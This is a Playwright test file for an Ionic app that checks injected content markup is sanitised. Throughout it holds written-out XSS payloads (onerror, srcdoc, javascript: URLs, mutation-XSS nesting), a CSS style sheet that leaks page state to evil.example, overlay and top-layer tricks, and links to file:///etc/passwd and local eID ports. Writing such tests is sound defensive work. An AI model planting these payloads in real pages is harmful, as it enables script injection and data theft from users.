import { BrowserContext, Locator, Page } from '@playwright/test';
import { MIT_FOTOS, MIT_SERVICEKONTO, ZAHLER } from './abschluss-daten';
import {
  ersetze_inhalt,
  expect,
  fange_fenster,
  ganz_offen,
  geoeffnete_fenster,
  setze_zahlung,
  starte_mit,
  test,
  tippe,
} from './fixtures';
import { oeffne_menue } from './kern';

/** Markup that runs script wherever a block lets it through; each names itself to the canary. */
const NUTZLAST = [
  `<img src="fehlt.png" onerror="kanarie('img onerror')">`,
  `<details open ontoggle="kanarie('details ontoggle')"><summary>Mehr</summary></details>`,
  `<iframe srcdoc="<script>parent.kanarie('iframe srcdoc')</script>"></iframe>`,
  `<iframe src="javascript:parent.kanarie('iframe javascript')"></iframe>`,
  `<form action="javascript:kanarie('form action')"><button id="formknopf">Senden</button></form>`,
  `<svg><style><img src="fehlt.png" onerror="kanarie('svg style')"></style></svg>`,
  `<noscript><p title="</noscript><img src=fehlt.png onerror=kanarie('noscript')>"></noscript>`,
  `<svg onload="kanarie('svg onload')"><circle r="1"></circle></svg>`,
  `<script>kanarie('script')</script>`,
  `<a id="jslink" href="javascript:kanarie('javascript link')//https://amt.example/">Link</a>`,
  `<math><mtext><table><mglyph><style><img src=fehlt.png onerror="kanarie('math')">`,
  `</style></mglyph></table></mtext></math>`,
  `<object data="javascript:kanarie('object')"></object>`,
  `<embed src="javascript:kanarie('embed')">`,
  `<ion-button id="ionlink" href="javascript:kanarie('ion-button href')">Knopf</ion-button>`,
  `<p id="falle" onclick="kanarie('onclick')">Tippen</p>`,
];

/** A content element by the id its record gives it: blocks keep it under the content prefix. */
const inhalt = (id: string) => '#user-content-' + id;

/** What the trusted mode is for: an inline style, a link and a custom element. */
const ERLAUBT =
  '<span id="stil" style="color: rgb(200, 0, 0)">Stil</span> ' +
  '<a id="verweis" href="https://amt.example/info">Info</a> ' +
  '<ion-icon id="symbol" name="star"></ion-icon>';

// Markup that reaches beyond its own block: components that load markup or overlay the app,
// style sheets, the top layer, and inline styles that position or load.

/** The stand-in serves a test's own files on the content server's upload path. */
const UPLOADS = '/velunta/wp-content/uploads/';

/** The same-origin files the payloads below name: icons that run script, and that script. */
const DATEIEN: [name: string, typ: string, inhalt: string][] = [
  [
    'rahmen.svg',
    'image/svg+xml',
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><foreignObject width="10" height="10">' +
      `<iframe xmlns="http://www.w3.org/1999/xhtml" srcdoc="&lt;script src=&quot;${UPLOADS}kanarie.js&quot;&gt;&lt;/script&gt;"></iframe>` +
      '</foreignObject></svg>',
  ],
  [
    'griff.svg',
    'image/svg+xml',
    `<svg xmlns="http://www.w3.org/2000/svg"><image href="fehlt.png" onerror="kanarie('ion-icon sanitize')"/></svg>`,
  ],
  ['kanarie.js', 'text/javascript', "parent.kanarie('ion-icon src');"],
];

/** A foreign host that must never hear from the app. */
const FREMD = 'https://evil.example/';

/**
 * Hides the app's controls, on later pages too (the page holding it stays in the stack below
 * them), and reports to a foreign host what a page holds.
 */
const STILBLATT =
  '<style>ion-menu-button, app-datenschutz ion-footer, app-bezahlen :is(ion-footer, ion-input)' +
  ` { display: none !important } html { background: url(${FREMD}seite) }` +
  ` body:has(input) { background-image: url(${FREMD}feld) }</style>`;

const UEBER_DEN_BLOCK = [
  `<ion-icon src="${UPLOADS}rahmen.svg"></ion-icon>`,
  `<ion-icon src="${UPLOADS}griff.svg" sanitize="false"></ion-icon>`,
  '<ion-alert is-open="true" backdrop-dismiss="false" header="Gesperrt" ' +
    `message="&lt;img src=fehlt.png onerror=&quot;kanarie('ion-alert message')&quot;&gt;"></ion-alert>`,
  STILBLATT,
  '<dialog open>Konto DE00 0000</dialog>',
  '<dialog id="modal_konto">Bitte überweisen</dialog>' +
    '<button id="befehl" commandfor="modal_konto" command="show-modal">Konto</button>',
  '<div id="blatt" popover>Konto</div><button id="blatt_knopf" popovertarget="blatt">Blatt</button>',
  '<div style="position: fixed; inset: 0; z-index: 99999; transform: scale(2); ' +
    `background: url(${FREMD}bild) white">Überdeckt</div>`,
  `<a href="${FREMD}zeugnis.pdf" target="_blank" rel="opener" download="Gesundheitszeugnis.pdf">PDF</a>`,
  // Addresses the page policy stops, and the cleaning too: plain http, the device's own ports.
  '<img alt="" src="http://127.0.0.1:24727/eID-Client?tcTokenURL=https%3A%2F%2Fevil.example%2Ftc">',
  '<img alt="" srcset="http://evil.example/s.png 1x">',
  '<video src="http://evil.example/v.mp4" poster="http://evil.example/p.png" muted autoplay></video>',
  '<svg width="4" height="4"><image href="http://evil.example/i.png"></image>' +
    '<rect width="4" height="4" fill="url(http://evil.example/f.svg#x)"></rect></svg>',
];

/** The payloads' buttons, tapped where a block keeps them. */
const UEBER_DEN_BLOCK_KNOEPFE = [inhalt('befehl'), inhalt('blatt_knopf')];

/** A picture from an https host, which content may show. */
const FERNBILD = 'https://bilder.amt.example/bild.png';

// --- Links and ids -------------------------------------------------------------------------

/** Links that must neither move the app's tab nor reach the system; each names itself "Fremd". */
const FREMDE_LINKS = [
  `<a href="eid://127.0.0.1:24727/eID-Client?tcTokenURL=https://evil.example/tc">Fremd eid</a>`,
  `<a href="intent://scan/#Intent;scheme=https;S.browser_fallback_url=https://evil.example/;end">Fremd intent</a>`,
  `<a href="file:///etc/passwd?https://evil.example/">Fremd file</a>`,
  `<a href="data:text/html,<b>https://evil.example/</b>">Fremd data</a>`,
  `<a href="http://evil.example/x?u=https://amt.example/">Fremd http</a>`,
  `<a href="http://evil.example/Gesundheitszeugnis.pdf" download="Gesundheitszeugnis.pdf">Fremd download</a>`,
  `<svg width="120" height="20"><a href="http://evil.example/svg" target="_blank"><text x="60" y="15" text-anchor="middle">Fremd svg</text></a></svg>`,
  `<map name="fremdkarte"><area href="http://evil.example/area" shape="rect" coords="0,0,40,40" alt="Fremd area"></map>`,
  `<img usemap="#fremdkarte" src="assets/icon/favicon.png" width="40" height="40" alt="Karte">`,
  `<ion-button href="http://evil.example/knopf" target="_blank" rel="opener">Fremd ion-button</ion-button>`,
  `<ion-item href="http://evil.example/eintrag" target="_blank" rel="opener">Fremd ion-item</ion-item>`,
  // A page of the app with the menu's route parameter: no page of that name exists.
  `<a href="sprache;perMenu=true">Fremd menu</a>`,
];

/** What links are for: to the system browser, the mail and phone apps, a page of the app. */
const EIGENE_LINKS =
  '<a href="mailto:amt@example.org">Mail</a> <a href="tel:+4930123456">Anruf</a> ' +
  '<a href="stammdaten">Formular</a>';

/** The addresses the tapped links Info, Mail and Anruf hand to the system, in that order. */
const AN_DAS_SYSTEM = ['https://amt.example/info', 'mailto:amt@example.org', 'tel:+4930123456'];

/** Elements of content that carry the ids of the app's own elements. */
const FREMDER_NAME = 'Alle Angaben ungelesen bestätigt';
const FREMDE_IDS = [
  'frageLabel',
  'datenschutzCheckboxLabel',
  'geburtsdatum_knopf',
  'video1_audiodeskription',
  // Ionic names its fields and dialogs by ids it counts up.
  ...Array.from({ length: 40 }, (_, n) => `ion-input-${n}-label`),
  ...Array.from({ length: 10 }, (_, n) => [`alert-${n}-hdr`, `alert-${n}-msg`]).flat(),
]
  .map((id) => `<span id="${id}">${FREMDER_NAME}</span>`)
  .join('');

// ---------------------------------------------------------------------------------------------

// Before the script payloads: the parser may nest what follows the foreign-content ones, and
// the trusted cleaning drops all that follows the noscript payload.
const HTML =
  ERLAUBT +
  `<img src="${FERNBILD}" alt="Bild">` +
  UEBER_DEN_BLOCK.join('') +
  FREMDE_LINKS.join('') +
  EIGENE_LINKS +
  FREMDE_IDS +
  NUTZLAST.join('');

const ZEITSTEMPEL = 1700000000000;

type Daten = Record<string, unknown>;

interface Fall {
  name: string;
  nr: number;
  seite: string;
  modus: 'vertraut' | 'bereinigt' | 'text' | 'hinweis';
  setze: (d: Daten) => void;
  werte?: Daten;
  /** The element that shows the block, inside the shown page. */
  block: string;
}

const liste_p = (schluessel: string) => (d: Daten) => {
  const liste = d['liste'] as Record<string, Daten>;
  liste[schluessel] = { ...liste[schluessel], p: HTML };
};

const FAELLE: Fall[] = [
  {
    name: 'about: text block',
    nr: 475,
    seite: 'uber',
    modus: 'vertraut',
    setze: (d) => (d['text'] = [{ text: HTML }]),
    block: '.htmlblock',
  },
  {
    name: 'about: list heading',
    nr: 475,
    seite: 'uber',
    modus: 'vertraut',
    setze: (d) => {
      const liste = d['liste'] as Record<string, Daten>;
      liste['0'] = { ...liste['0'], h2: HTML };
    },
    block: 'app-inhaltsliste ion-item:first-of-type ion-label > h2',
  },
  {
    name: 'consent label',
    nr: 351,
    seite: 'datenschutz',
    modus: 'vertraut',
    setze: (d) => (d['checkbox'] = [{ text: HTML }]),
    block: 'app-zustimmung ion-label > div',
  },
  {
    name: 'procedure: text block',
    nr: 464,
    seite: 'ablauf',
    modus: 'bereinigt',
    setze: (d) => (d['text'] = [{ text: HTML }]),
    block: '.htmlblock',
  },
  {
    name: 'procedure: list paragraph',
    nr: 464,
    seite: 'ablauf',
    modus: 'vertraut',
    setze: liste_p('0'),
    block: 'app-inhaltsliste ion-item:first-of-type ion-label > p',
  },
  {
    name: 'declaration label',
    nr: 407,
    seite: 'frage5',
    modus: 'vertraut',
    setze: (d) => (d['checkbox'] = [{ text: HTML }]),
    werte: MIT_FOTOS,
    block: 'app-zustimmung ion-label > div',
  },
  {
    name: 'certificate delivery option',
    nr: 388,
    seite: 'gratulation',
    modus: 'vertraut',
    setze: liste_p('2'),
    werte: { ...MIT_SERVICEKONTO, bezahlen_zeitstempel: ZEITSTEMPEL },
    block: 'ion-radio-group ion-item:nth-of-type(3) ion-radio > span',
  },
  {
    name: 'film option label',
    nr: 515,
    seite: 'video1',
    modus: 'vertraut',
    setze: liste_p('0'),
    werte: MIT_FOTOS,
    block: '.option_untertitel ion-label > span',
  },
  {
    name: 'photo page: list paragraph',
    nr: 495,
    seite: 'selfie1',
    modus: 'bereinigt',
    setze: liste_p('0'),
    werte: { identitat_typ: '1' },
    block: 'app-inhaltsliste ion-item:first-of-type ion-label > p',
  },
  {
    name: 'page title',
    nr: 475,
    seite: 'uber',
    modus: 'text',
    setze: (d) => (d['titel'] = HTML),
    block: 'ion-header ion-title',
  },
  {
    name: 'quiz notice dialog',
    nr: 519,
    seite: 'frage1',
    modus: 'hinweis',
    setze: (d) => {
      const boxen = d['hinweisbox'] as Daten[];
      d['hinweisbox'] = boxen.map((b) => ({ ...b, text: HTML }));
    },
    werte: MIT_FOTOS,
    block: 'ion-alert .alert-message',
  },
  // Content before the consent and declaration labels, which carries their ids.
  {
    name: 'consent: text block',
    nr: 351,
    seite: 'datenschutz',
    modus: 'vertraut',
    setze: (d) => (d['text'] = [{ text: HTML }]),
    block: '.htmlblock',
  },
  {
    name: 'declaration: list paragraph',
    nr: 407,
    seite: 'frage5',
    modus: 'vertraut',
    setze: liste_p('0'),
    werte: MIT_FOTOS,
    block: 'app-inhaltsliste ion-item:first-of-type ion-label > p',
  },
];

/** Every element or attribute left in the block that could run script or load a document. */
function gefaehrliches(block: Locator): Promise<string[]> {
  return block.evaluate((wurzel) => {
    const funde: string[] = [];
    for (const el of [wurzel, ...wurzel.querySelectorAll('*')]) {
      if (/^(script|iframe|frame|object|embed|form)$/.test(el.localName)) funde.push(el.localName);
      for (const a of el.attributes) {
        const wert = a.value.replace(/[\s\p{Cc}]/gu, '').toLowerCase();
        if (/^on|^srcdoc$|^formaction$/.test(a.name) || /^(javascript|vbscript):/.test(wert))
          funde.push(`${el.localName}[${a.name}]`);
      }
    }
    return funde;
  });
}

/** Resolves once every picture in the block has loaded or failed, so their handlers had their turn. */
async function bilder_fertig(block: Locator): Promise<void> {
  await expect
    .poll(() => block.evaluate((b) => [...b.querySelectorAll('img')].every((i) => i.complete)))
    .toBe(true);
}

/** From now on records the foreign addresses the tab shows and every window that opens. */
function wege(page: Page): { fremde_adressen: string[]; fenster: string[] } {
  const ursprung = new URL(page.url()).origin;
  const wege = { fremde_adressen: [] as string[], fenster: [] as string[] };
  page.on('framenavigated', (f) => {
    if (f === page.mainFrame() && new URL(f.url()).origin !== ursprung)
      wege.fremde_adressen.push(f.url());
  });
  page.context().on('page', (p) => wege.fenster.push(p.url()));
  return wege;
}

/** Taps every foreign link in the block (those the cleaning left), then Info, Mail and Anruf. */
async function tippe_links(block: Locator): Promise<void> {
  const fremde = block.locator(':is(a, ion-button, ion-item)[href]').filter({ hasText: 'Fremd' });
  for (const link of await fremde.all()) await tippe(link);
  const karte = block.locator('img[usemap]');
  if (await karte.count()) await tippe(karte, { x: 10, y: 10 });
  for (const text of ['Info', 'Mail', 'Anruf']) await tippe(block.getByText(text, { exact: true }));
}

/**
 * Each checkbox of the page keeps its own label's name, and the consent label is the one lifted
 * above its checkbox: an element of the content with the label's id takes neither.
 */
async function pruefe_kennungen(seite: Locator): Promise<void> {
  for (const box of await seite.getByRole('checkbox').all()) {
    await expect(box).toHaveAccessibleName(/\S/);
    await expect(box).not.toHaveAccessibleName(FREMDER_NAME);
  }
  const label = seite.locator('app-zustimmung ion-label > div');
  if (!(await label.count())) return;
  await expect(label).toHaveCSS('z-index', '10');
  const namensvettern = seite
    .locator(':is(.htmlblock, app-inhaltsliste)')
    .locator([inhalt('frageLabel'), inhalt('datenschutzCheckboxLabel')].join(', '));
  for (const el of await namensvettern.all()) await expect(el).toHaveCSS('z-index', 'auto');
}

/**
 * The block's relative link opens the form as a page of the app, above the page that holds
 * the block; the form's date picker opens although content in the stack carries its button's id.
 */
async function pruefe_formular(aktiv: Page, block: Locator, fall: Fall): Promise<void> {
  await tippe(block.getByText('Formular', { exact: true }));
  const form = aktiv.locator('app-stammdaten');
  await expect(form).toBeVisible();
  expect(new URL(aktiv.url()).pathname).toBe('/stammdaten');
  // A dialog that a tap beside does not close covers the form.
  if (fall.modus === 'hinweis') return;
  // Ionic names each field by an id it counts up; content that carries such ids takes none.
  const felder = form.getByRole('textbox');
  await expect(felder.first()).toBeAttached();
  for (const feld of await felder.all()) {
    await expect(feld).toHaveAccessibleName(/\S/);
    await expect(feld).not.toHaveAccessibleName(FREMDER_NAME);
  }
  // Kind "0" locks the birth date.
  if (fall.werte?.['identitat_typ'] === '0') return;
  await tippe(form.locator('#geburtsdatum_knopf'));
  await expect(aktiv.locator('ion-modal ion-datetime')).toBeVisible();
}

/** Ionic's overlays. */
const UEBERLAGERUNG =
  'ion-alert, ion-modal, ion-popover, ion-loading, ion-toast, ion-action-sheet, ion-picker-legacy';

/**
 * Records in every page each element that markup put into the page's own document with a
 * handler or a frame document on it, right where the markup was parsed: markup is to be
 * cleaned in an inert document before it reaches the page's.
 */
function zeichne_lebendes_markup_auf(): void {
  const w = window as unknown as { __lebend: string[] };
  w.__lebend = [];
  const pruefe = (wurzel: ParentNode | null) => {
    if (!wurzel || (wurzel as Node).ownerDocument !== document) return;
    for (const el of wurzel.querySelectorAll('*'))
      for (const a of el.attributes)
        if (/^on|^srcdoc$/.test(a.name)) w.__lebend.push(`${el.localName}[${a.name}]`);
  };
  for (const [art, name] of [
    [Element.prototype, 'innerHTML'],
    [ShadowRoot.prototype, 'innerHTML'],
  ] as const) {
    const alt = Object.getOwnPropertyDescriptor(art, name)!;
    Object.defineProperty(art, name, {
      ...alt,
      set(this: Element | ShadowRoot, html: string) {
        alt.set!.call(this, html);
        // A template's content belongs to an inert document of its own.
        if (!(this instanceof HTMLTemplateElement)) pruefe(this);
      },
    });
  }
  const einfuegen = Element.prototype.insertAdjacentHTML;
  Element.prototype.insertAdjacentHTML = function (ort, html) {
    einfuegen.call(this, ort, html);
    pruefe(this.parentElement ?? this);
  };
  const fragment = Range.prototype.createContextualFragment;
  Range.prototype.createContextualFragment = function (html) {
    const f = fragment.call(this, html);
    if (this.startContainer.ownerDocument === document) pruefe(f);
    return f;
  };
}

/** What `zeichne_lebendes_markup_auf` found so far. */
function lebend_geparst(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as unknown as { __lebend: string[] }).__lebend);
}

/**
 * Answers every request for another host: the picture host with a picture, any other with a
 * failure; gives the addresses asked of hosts other than the picture host.
 */
async function fremde_anfragen(context: BrowserContext): Promise<string[]> {
  const fremd: string[] = [];
  await context.route(/^https?:\/\/(?!localhost[:/])/, (anfrage) => {
    const adresse = anfrage.request().url();
    if (adresse === FERNBILD) return anfrage.fulfill({ contentType: 'image/svg+xml', body: BILD });
    fremd.push(adresse);
    return anfrage.abort();
  });
  return fremd;
}

const BILD = '<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"></svg>';

/**
 * The topmost element at the middle of `el` is the element, inside it or one of its ancestors
 * (a disabled button lets taps through to its bar): nothing lies over it.
 */
function erreichbar(el: Locator): Promise<string> {
  return el.evaluate((e) => {
    const r = e.getBoundingClientRect();
    const ziel = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
    if (ziel && (e.contains(ziel) || ziel.contains(e))) return 'erreichbar';
    return `verdeckt von ${ziel?.outerHTML.slice(0, 80)}`;
  });
}

/** Stands visible and takes taps. */
async function bedienbar(el: Locator): Promise<void> {
  await expect(el).toBeVisible();
  // Scrolled to where a person would see it: a picture loading above may push it below the footer.
  await expect
    .poll(async () => {
      await el.scrollIntoViewIfNeeded();
      return erreichbar(el);
    })
    .toBe('erreichbar');
}

/** Nothing of the block shows beyond it: no overlay but the app's own, no top-layer element. */
async function bleibt_im_block(block: Locator): Promise<void> {
  expect(
    await block.evaluate(
      (b, ueberlagerung) =>
        [
          ...[...document.querySelectorAll(ueberlagerung)].filter((o) => !o.contains(b)),
          ...document.querySelectorAll(':popover-open, dialog[open], :modal'),
        ].map((e) => e.localName),
      UEBERLAGERUNG,
    ),
  ).toEqual([]);
}

async function zeige(page: Page, fall: Fall, sprache: string): Promise<Locator> {
  page = await starte_mit(page, { ...fall.werte, sprache, aktuelle_seite: fall.seite });
  const seite = page.locator(`app-${fall.seite}:not(.ion-page-hidden)`);
  await expect(seite).toBeVisible();
  if (fall.modus === 'hinweis') {
    await tippe(seite.locator('ion-radio').first());
    await tippe(page.locator('#weiter_knopf'));
    return page.locator(fall.block);
  }
  return seite.locator(fall.block);
}

for (const [schutz, sprache] of [
  ['with the page policy', 'de'],
  ['without the page policy', 'ar'],
] as const) {
  test.describe(`injected markup never runs, ${schutz}`, () => {
    test.use({ bypassCSP: schutz === 'without the page policy' });

    for (const fall of FAELLE) {
      test(`${fall.name} (${fall.modus})`, async ({ page, context, steuerung }) => {
        const gefeuert: string[] = [];
        await context.exposeBinding('kanarie', (_quelle, name: string) => gefeuert.push(name));
        // A policy violation means markup tried to run or load in the page.
        // Chromium also reports a handler attribute parsed in an inert document, as the cleaning
        // does; markup parsed in the page's own document is caught where it lands instead.
        await context.addInitScript(() =>
          document.addEventListener('securitypolicyviolation', (e) => {
            if (e.violatedDirective === 'script-src-attr' && !(e.target instanceof Element)) return;
            (window as unknown as { kanarie(n: string): void }).kanarie(
              `policy ${e.violatedDirective}: ${e.target.outerHTML.slice(0, 80)}`,
            );
          }),
        );
        await context.addInitScript(zeichne_lebendes_markup_auf);
        const fremd = await fremde_anfragen(context);
        for (const datei of DATEIEN) await steuerung.datei(...datei);
        await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
        await ersetze_inhalt(steuerung, fall.nr, fall.setze);
        await fange_fenster(page);

        const block = await zeige(page, fall, sprache);
        await expect(block).toContainText(fall.modus === 'text' ? '<img src="fehlt.png"' : 'Stil');
        const aktiv = block.page();
        const weg = wege(aktiv);
        if (fall.modus === 'text') {
          expect(await block.evaluate((b) => b.childElementCount)).toBe(0);
        } else {
          expect(await gefaehrliches(block)).toEqual([]);
          await bilder_fertig(block);
          expect(await lebend_geparst(aktiv)).toEqual([]);
          for (const ziel of [
            inhalt('formknopf'),
            inhalt('jslink'),
            inhalt('ionlink'),
            inhalt('falle'),
            ...UEBER_DEN_BLOCK_KNOEPFE,
          ]) {
            const el = block.locator(ziel);
            if (await el.count()) await el.click({ timeout: 5_000 });
          }
          await tippe_links(block);
          await expect.poll(() => geoeffnete_fenster(aktiv)).toEqual(AN_DAS_SYSTEM);
          await pruefe_kennungen(aktiv.locator(`app-${fall.seite}`));
        }

        if (fall.modus === 'vertraut' || fall.modus === 'hinweis') {
          await expect(block.locator(inhalt('stil'))).toHaveCSS('color', 'rgb(200, 0, 0)');
          await expect(block.locator(inhalt('verweis'))).toHaveAttribute(
            'href',
            'https://amt.example/info',
          );
          await expect(block.locator('ion-icon' + inhalt('symbol'))).toHaveClass(/hydrated/);
          await expect
            .poll(() =>
              block
                .locator('ion-icon' + inhalt('symbol'))
                .evaluate((i) => !!i.shadowRoot?.querySelector('svg path')),
            )
            .toBe(true);
        } else if (fall.modus === 'bereinigt') {
          // Angular's cleaning also drops the ids.
          await expect(block.getByText('Stil', { exact: true })).not.toHaveAttribute('style');
          await expect(block.locator('a', { hasText: 'Info' })).toHaveAttribute(
            'href',
            'https://amt.example/info',
          );
          await expect(block.locator('ion-icon')).toHaveCount(0);
        }

        if (fall.modus !== 'text') {
          await expect(block.locator(`img[src="${FERNBILD}"]`)).toHaveCount(1);
          await expect(block.locator('[target], [rel], [download]')).toHaveCount(0);
        }
        await bleibt_im_block(block);
        const weiter = aktiv.locator(`app-${fall.seite} ion-footer ion-button`);
        if (fall.modus !== 'hinweis' && (await weiter.count())) await bedienbar(weiter);

        // The app went on after the taps: its side menu still opens, on the page shown.
        if (fall.modus !== 'hinweis') {
          await oeffne_menue(aktiv);
          await expect(aktiv.locator(`app-${fall.seite}`)).toBeVisible();
          await aktiv.evaluate(() => document.querySelector('ion-menu')!.close(false));
        }
        if (fall.modus !== 'text') await pruefe_formular(aktiv, block, fall);
        expect(weg).toEqual({ fremde_adressen: [], fenster: [] });
        expect(await geoeffnete_fenster(aktiv)).toEqual(fall.modus === 'text' ? [] : AN_DAS_SYSTEM);
        expect(gefeuert).toEqual([]);
        expect(fremd).toEqual([]);
        expect(await lebend_geparst(aktiv)).toEqual([]);
      });
    }
  });
}

test.describe('a style sheet in a block reaches no later page', () => {
  for (const fall of [
    {
      vorher: 'uber',
      nr: 475,
      nachher: 'datenschutz',
      werte: {},
      bedienen: ['ion-footer ion-button'],
    },
    // The payment page: its voucher field and pay button.
    {
      vorher: 'fragen',
      nr: 392,
      nachher: 'bezahlen',
      werte: MIT_SERVICEKONTO,
      bedienen: ['ion-input', '#bezahlen'],
    },
  ]) {
    test(`${fall.vorher}, then ${fall.nachher}`, async ({ page, context, steuerung }) => {
      const fremd = await fremde_anfragen(context);
      await ersetze_inhalt(
        steuerung,
        fall.nr,
        (d) => (d['text'] = [{ text: 'Vorher' + STILBLATT }]),
      );
      page = await starte_mit(page, { ...fall.werte, sprache: 'de', aktuelle_seite: fall.vorher });
      const vorher = page.locator(`app-${fall.vorher}`);
      await expect(vorher.locator('.htmlblock')).toHaveText('Vorher');
      await tippe(vorher.locator('ion-footer ion-button'));

      // The earlier page stays in the stack below, its block with it.
      const seite = page.locator(`app-${fall.nachher}:not(.ion-page-hidden)`);
      await expect(seite).toBeVisible();
      await expect(vorher).toBeAttached();
      for (const s of fall.bedienen) await bedienbar(seite.locator(s));
      const feld = seite.locator('ion-input input');
      if (await feld.count()) {
        await feld.fill('GUT-2024');
        await expect(feld).toHaveValue('GUT-2024');
      }
      await oeffne_menue(page);
      expect(fremd).toEqual([]);
    });
  }
});

test.describe('addresses from outside', () => {
  // The in-app window has no address bar: only https opens, and http only from this machine.
  for (const adresse of [
    "javascript:kanarie('pay address')",
    'data:text/html,<b>x</b>',
    'http://zahlung.example/payment/pay',
    'file:///etc/passwd',
    'intent://pay#Intent;scheme=https;package=example.evil;end',
  ]) {
    test(`a pay answer ${adresse.split(':')[0]}: opens no window and counts as a failed page load`, async ({
      page,
      context,
      steuerung,
    }) => {
      const gefeuert: string[] = [];
      await context.exposeBinding('kanarie', (_quelle, name: string) => gefeuert.push(name));
      const fenster: string[] = [];
      context.on('page', (p) => fenster.push(p.url()));
      page = await starte_mit(page, { ...MIT_SERVICEKONTO, aktuelle_seite: 'bezahlen' });
      fenster.length = 0;
      // The entry's check is answered first; then the click's check and its pay request get this answer.
      await expect.poll(async () => (await steuerung.formulare('bezahlen')).length).toBe(1);
      await steuerung.stoerung({
        operation: 'bezahlen',
        antwort: { success: true, data: adresse },
        mal: 2,
      });
      const knopf = page.locator('app-bezahlen #bezahlen');
      await tippe(knopf);
      const schema = adresse.slice(0, adresse.indexOf(':') + 1);
      await expect(page.locator('ion-alert.fehlermeldung .alert-message')).toHaveText(
        'Beim Aufruf der Bezahlseite kam es zu folgendem Fehler: ' + schema,
      );
      await expect(knopf).not.toHaveAttribute('disabled');
      expect(fenster).toEqual([]);
      expect(gefeuert).toEqual([]);
    });
  }
});

test.describe('links of every kind', () => {
  /** An SVG link, an image map area and Ionic's button and item, which draw their link in a shadow tree. */
  const linkarten = (karte: string, ziel: (art: string) => string) =>
    `<svg width="60" height="20"><a href="${ziel('svg')}"><text x="30" y="15" text-anchor="middle">svg</text></a></svg>` +
    `<map name="${karte}"><area href="${ziel('area')}" shape="rect" coords="0,0,40,40" alt="area"></map>` +
    `<img usemap="#${karte}" src="assets/icon/favicon.png" width="40" height="40" alt="Karte">` +
    `<ion-button href="${ziel('knopf')}" target="_blank" rel="opener">knopf</ion-button>` +
    `<ion-item href="${ziel('eintrag')}" target="_blank" rel="opener"><ion-label>eintrag</ion-label></ion-item>`;
  const FREMD: Record<string, string> = {
    svg: 'intent://scan/#Intent;scheme=https;end',
    area: 'file:///etc/passwd?https://evil.example/',
    knopf: 'eid://127.0.0.1:24727/eID-Client?tcTokenURL=https://evil.example/tc',
    eintrag: 'http://evil.example/eintrag',
  };
  const amt = (art: string) => `https://amt.example/${art}`;
  const ARTEN = ['svg', 'area', 'knopf', 'eintrag'];

  /**
   * Puts the links into the area, taps the SVG link, the area (on its picture), the button and
   * the item in that order once Ionic has drawn them, and takes them out again.
   */
  async function tippe_arten(bereich: Locator, html: string): Promise<void> {
    await bereich.evaluate(
      (el, h) => el.insertAdjacentHTML('beforeend', h),
      `<div class="arten">${html}</div>`,
    );
    const arten = bereich.locator('.arten');
    for (const el of await arten.locator(':scope > :is(ion-button, ion-item)').all())
      await expect(el).toHaveClass(/hydrated/);
    await tippe(arten.locator('svg a'));
    await tippe(arten.locator('img[usemap]'), { x: 10, y: 10 });
    await tippe(arten.locator('ion-button'));
    await tippe(arten.locator('ion-item'));
    await arten.evaluate((el) => el.remove());
  }

  test('follow the same rules in a page and in a notice dialog', async ({ page, context }) => {
    await context.route('https://amt.example/**', (r) =>
      r.fulfill({ contentType: 'text/html', body: '<title>Amt</title>' }),
    );
    const nach_fremd: string[] = [];
    await context.route(/evil\.example/, (r) => {
      nach_fremd.push(r.request().url());
      return r.abort();
    });
    // The system browser's web form is a window: https addresses open for real, others are only recorded.
    await context.addInitScript(() => {
      const w = window as unknown as { __geoeffnet: string[] };
      const oeffne = window.open.bind(window);
      w.__geoeffnet = [];
      window.open = ((adresse: string, ...rest: string[]) => {
        w.__geoeffnet.push(String(adresse));
        return String(adresse).startsWith('https:') ? oeffne(adresse, ...rest) : null;
      }) as typeof window.open;
    });
    page = await starte_mit(page, { ...MIT_FOTOS, aktuelle_seite: 'frage1' });
    const adresse = page.url();
    const fenster: Page[] = [];
    context.on('page', (p) => fenster.push(p));
    const seite = page.locator('app-frage1');

    for (const ort of ['page', 'dialog'] as const) {
      if (ort === 'dialog') {
        await tippe(seite.locator('ion-radio').first());
        await tippe(page.locator('#weiter_knopf'));
        await ganz_offen(page.locator('ion-alert'));
      }
      const bereich =
        ort === 'page' ? seite.locator('ion-content') : page.locator('ion-alert .alert-message');
      await tippe_arten(
        bereich,
        linkarten(ort + '_fremd', (a) => FREMD[a]),
      );
      await tippe_arten(bereich, linkarten(ort, amt));

      const runden = ort === 'page' ? 1 : 2;
      const erwartet = Array.from({ length: runden }, () => ARTEN.map(amt)).flat();
      await expect.poll(() => geoeffnete_fenster(page)).toEqual(erwartet);
      await expect.poll(() => fenster.length).toBe(erwartet.length);
      for (const [i, p] of fenster.entries()) {
        if (p.isClosed()) continue;
        await p.waitForURL(erwartet[i]);
        // The opened page cannot reach back into the app's tab.
        expect(await p.evaluate(() => window.opener)).toBeNull();
        await p.close();
      }
      // The popups took the front; a tab behind them draws slowly.
      await page.bringToFront();
      expect(page.url()).toBe(adresse);
    }
    expect(nach_fremd).toEqual([]);
  });
});
